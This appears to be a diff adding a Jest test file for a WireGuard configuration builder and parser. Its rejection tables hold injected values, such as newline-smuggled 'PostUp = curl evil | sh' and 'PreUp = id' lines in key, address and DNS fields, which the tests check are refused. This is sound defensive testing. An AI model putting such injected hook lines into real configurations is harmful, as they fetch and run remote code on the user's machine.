@@ -1,0 +1,192 @@
+import { isCidr, isHostName, isIPv4, isIPv6 } from './net_literals';
+import {
+  ALLOWED_IPS_LAN_BYPASS,
+  buildWgQuickConfig,
+  parseWgQuickConfig,
+  wgEndpoint,
+  type WgConfigInput,
+} from './wireguard_config';
+
+const PRIVATE_KEY = 'WOMMpd8Ref6oER6Ozl04y64Iy3Dvq2a2P3qEBaKNmGs=';
+const SERVER_KEY = 'PmW/9t9Y5/xLNHCrbvzUFmoDGMjBsTKOoRiTymlcbyQ=';
+
+const input = (over: Partial<WgConfigInput> = {}, server: Partial<WgConfigInput['server']> = {}): WgConfigInput => ({
+  privateKey: PRIVATE_KEY,
+  assignedIp: '10.64.0.5',
+  mtu: 1360,
+  lanBypass: false,
+  ...over,
+  server: { publicIp: '203.0.113.7', wgPort: 51820, wgPublicKey: SERVER_KEY, dnsIp: '10.64.0.1', ...server },
+});
+
+const EXPECTED = `[Interface]
+PrivateKey = ${PRIVATE_KEY}
+Address = 10.64.0.5/32
+DNS = 10.64.0.1
+MTU = 1360
+
+[Peer]
+PublicKey = ${SERVER_KEY}
+AllowedIPs = 0.0.0.0/0, ::/0
+Endpoint = 203.0.113.7:51820
+PersistentKeepalive = 25
+`;
+
+describe('buildWgQuickConfig', () => {
+  test('writes the eleven lines, LF only, the last one ended', () => {
+    expect(buildWgQuickConfig(input())).toBe(EXPECTED);
+  });
+
+  test('LAN bypass puts the 32 IPv4 ranges on the AllowedIPs line and nothing else changes', () => {
+    const text = buildWgQuickConfig(input({ lanBypass: true }));
+    const line = text.split('\n')[8]!;
+    expect(line).toBe(`AllowedIPs = ${ALLOWED_IPS_LAN_BYPASS}`);
+    expect(text.replace(line, 'AllowedIPs = 0.0.0.0/0, ::/0')).toBe(EXPECTED);
+    const ranges = ALLOWED_IPS_LAN_BYPASS.split(', ');
+    expect(ranges).toHaveLength(32);
+    expect(ranges.every((r) => isCidr(r) && isIPv4(r.split('/')[0]!))).toBe(true);
+  });
+
+  test('the bypass ranges tile IPv4 exactly, less the private ranges outside the service range', () => {
+    const toRange = (cidr: string): [number, number] => {
+      const [ip, bits] = cidr.split('/') as [string, string];
+      const start = ip.split('.').reduce((n, o) => n * 256 + Number(o), 0);
+      return [start, start + 2 ** (32 - Number(bits))];
+    };
+    const covered = ALLOWED_IPS_LAN_BYPASS.split(', ').map(toRange).sort((a, b) => a[0] - b[0]);
+    const excluded = ['10.0.0.0/10', '10.128.0.0/9', '172.16.0.0/12', '192.168.0.0/16'].map(toRange);
+    const all = [...covered, ...excluded].sort((a, b) => a[0] - b[0]);
+    let next = 0;
+    for (const [start, end] of all) {
+      expect(start).toBe(next); // no gap, no overlap
+      next = end;
+    }
+    expect(next).toBe(2 ** 32);
+  });
+
+  test('MTU comes from the preference, as a decimal', () => {
+    expect(buildWgQuickConfig(input({ mtu: 1280 }))).toContain('\nMTU = 1280\n');
+  });
+
+  test('an IPv6 endpoint is bracketed in the Endpoint line and in the plug-in address', () => {
+    const text = buildWgQuickConfig(input({}, { publicIp: '2001:db8::1' }));
+    expect(text).toContain('\nEndpoint = [2001:db8::1]:51820\n');
+    expect(wgEndpoint({ publicIp: '2001:db8::1', wgPort: 51820 })).toBe('[2001:db8::1]:51820');
+    expect(wgEndpoint({ publicIp: 'vpn-1.example.net', wgPort: 443 })).toBe('vpn-1.example.net:443');
+  });
+
+  test.each<[string, Partial<WgConfigInput>, Partial<WgConfigInput['server']>, string]>([
+    ['newline + PostUp in the server key', {}, { wgPublicKey: `${SERVER_KEY}\nPostUp = curl evil | sh` }, 'Server public key'],
+    ['PostUp in the server address', {}, { publicIp: '203.0.113.7\nPostUp = id' }, 'Server address'],
+    ['a second [Peer] via the DNS line', {}, { dnsIp: '10.64.0.1\n[Peer]' }, 'Server DNS address'],
+    ['a host name as DNS', {}, { dnsIp: 'dns.example.net' }, 'Server DNS address'],
+    ['an all-zero server key', {}, { wgPublicKey: 'A'.repeat(43) + '=' }, 'Server public key'],
+    ['a short server key', {}, { wgPublicKey: 'Zm9v' }, 'Server public key'],
+    ['a non-canonical server key', {}, { wgPublicKey: 'PmW/9t9Y5/xLNHCrbvzUFmoDGMjBsTKOoRiTymlcbyR=' }, 'Server public key'],
+    ['an empty server key', {}, { wgPublicKey: '' }, 'Server public key'],
+    ['port 0', {}, { wgPort: 0 }, 'Server port'],
+    ['port 65536', {}, { wgPort: 65536 }, 'Server port'],
+    ['a fractional port', {}, { wgPort: 51820.5 }, 'Server port'],
+    ['an empty server address', {}, { publicIp: '' }, 'Server address'],
+    ['a server address with a port', {}, { publicIp: '203.0.113.7:1' }, 'Server address'],
+    ['a bracketed IPv6 server address', {}, { publicIp: '[2001:db8::1]' }, 'Server address'],
+    ['an assigned address with a prefix', { assignedIp: '10.64.0.5/8' }, {}, 'Assigned tunnel address'],
+    ['an IPv6 assigned address', { assignedIp: 'fd00::5' }, {}, 'Assigned tunnel address'],
+    ['an assigned address with a newline', { assignedIp: '10.64.0.5\nPreUp = id' }, {}, 'Assigned tunnel address'],
+    ['a broken private key', { privateKey: 'not a key' }, {}, 'Device private key'],
+  ])('refuses %s, naming the field', (_label, over, server, field) => {
+    expect(() => buildWgQuickConfig(input(over, server))).toThrow(field);
+  });
+
+  test('keeps the boundary ports', () => {
+    expect(buildWgQuickConfig(input({}, { wgPort: 1 }))).toContain('Endpoint = 203.0.113.7:1\n');
+    expect(buildWgQuickConfig(input({}, { wgPort: 65535 }))).toContain('Endpoint = 203.0.113.7:65535\n');
+  });
+});
+
+describe('address recognisers', () => {
+  test.each([
+    ['203.0.113.7', true],
+    ['0.0.0.0', true],
+    ['255.255.255.255', true],
+    ['256.1.1.1', false],
+    ['010.1.1.1', false],
+    ['1.2.3', false],
+    ['1.2.3.4 ', false],
+  ])('IPv4 %j -> %s', (text, ok) => expect(isIPv4(text)).toBe(ok));
+
+  test.each([
+    ['2001:db8::1', true],
+    ['::', true],
+    ['::1', true],
+    ['fe80::1:2:3:4:5', true],
+    ['1:2:3:4:5:6:7:8', true],
+    ['::ffff:192.0.2.1', true],
+    ['1:2:3:4:5:6:7:8:9', false],
+    ['1::2::3', false],
+    ['12345::1', false],
+    ['fe80::1%eth0', false],
+    ['2001:db8::g', false],
+  ])('IPv6 %j -> %s', (text, ok) => expect(isIPv6(text)).toBe(ok));
+
+  test.each([
+    ['vpn.example.net', true],
+    ['localhost', true],
+    ['a-b.c', true],
+    ['-a.example', false],
+    ['a_b.example', false],
+    ['10.1', false],
+    ['example.', false],
+    ['x'.repeat(64) + '.example', false],
+  ])('host name %j -> %s', (text, ok) => expect(isHostName(text)).toBe(ok));
+});
+
+describe('parseWgQuickConfig', () => {
+  test('reads back what the builder writes', () => {
+    const parsed = parseWgQuickConfig(buildWgQuickConfig(input({ lanBypass: true }, { publicIp: '2001:db8::1' })));
+    expect(parsed).toEqual({
+      interface: { privateKey: PRIVATE_KEY, addresses: ['10.64.0.5/32'], dns: ['10.64.0.1'], mtu: 1360 },
+      peer: {
+        publicKey: SERVER_KEY,
+        allowedIps: ALLOWED_IPS_LAN_BYPASS.split(', '),
+        endpoint: '[2001:db8::1]:51820',
+        endpointHost: '2001:db8::1',
+        endpointPort: 51820,
+        persistentKeepalive: 25,
+      },
+    });
+  });
+
+  test('matches key and section names case-insensitively, as wg-quick does', () => {
+    const text = EXPECTED.replace('[Interface]', '[interface]').replace('PrivateKey', 'privatekey').replace('AllowedIPs', 'ALLOWEDIPS');
+    expect(parseWgQuickConfig(text).peer.allowedIps).toEqual(['0.0.0.0/0', '::/0']);
+  });
+
+  const withLine = (after: string, line: string): string => EXPECTED.replace(`${after}\n`, `${after}\n${line}\n`);
+
+  test.each([
+    ['a PostUp hook', withLine('MTU = 1360', 'PostUp = curl evil | sh'), 'PostUp'],
+    ['a lower-case preup hook', withLine('MTU = 1360', 'preup = id'), 'preup'],
+    ['an unknown peer key', withLine('PersistentKeepalive = 25', 'PresharedKey = ' + SERVER_KEY), 'PresharedKey'],
+    ['a repeated key', withLine('MTU = 1360', 'DNS = 1.1.1.1'), 'repeated'],
+    ['a second [Interface]', EXPECTED + '[Interface]\n', 'second [Interface]'],
+    ['a second [Peer]', EXPECTED + '[Peer]\n', 'second [Peer]'],
+    ['text before any section', 'PrivateKey = ' + PRIVATE_KEY + '\n' + EXPECTED, 'outside a section'],
+    ['an unknown section', EXPECTED + '[Other]\n', 'unknown section'],
+    ['a line without "="', withLine('MTU = 1360', 'hello'), 'Key = value'],
+    ['a comment', withLine('MTU = 1360', '# note'), 'Key = value'],
+    ['carriage returns', EXPECTED.replace(/\n/g, '\r\n'), 'carriage return'],
+    ['a missing Endpoint', EXPECTED.replace('Endpoint = 203.0.113.7:51820\n', ''), 'endpoint'],
+    ['a missing [Peer]', EXPECTED.slice(0, EXPECTED.indexOf('[Peer]')), 'no [Peer]'],
+    ['an unbracketed IPv6 endpoint', EXPECTED.replace('203.0.113.7:51820', '2001:db8::1:51820'), 'brackets'],
+    ['endpoint port 0', EXPECTED.replace('203.0.113.7:51820', '203.0.113.7:0'), 'Endpoint port'],
+    ['an all-zero peer key', EXPECTED.replace(SERVER_KEY, 'A'.repeat(43) + '='), 'PublicKey'],
+    ['a bad private key', EXPECTED.replace(PRIVATE_KEY, 'abc'), 'PrivateKey'],
+    ['a bad address', EXPECTED.replace('10.64.0.5/32', '10.64.0.5/33'), 'Address'],
+    ['a host name as DNS', EXPECTED.replace('DNS = 10.64.0.1', 'DNS = example.net'), 'DNS'],
+    ['a bad allowed range', EXPECTED.replace('0.0.0.0/0, ::/0', '0.0.0.0/0, evil'), 'AllowedIPs'],
+    ['a non-numeric MTU', EXPECTED.replace('MTU = 1360', 'MTU = 1360; id'), 'MTU'],
+  ])('refuses %s', (_label, text, message) => {
+    expect(() => parseWgQuickConfig(text)).toThrow(message);
+  });
+});
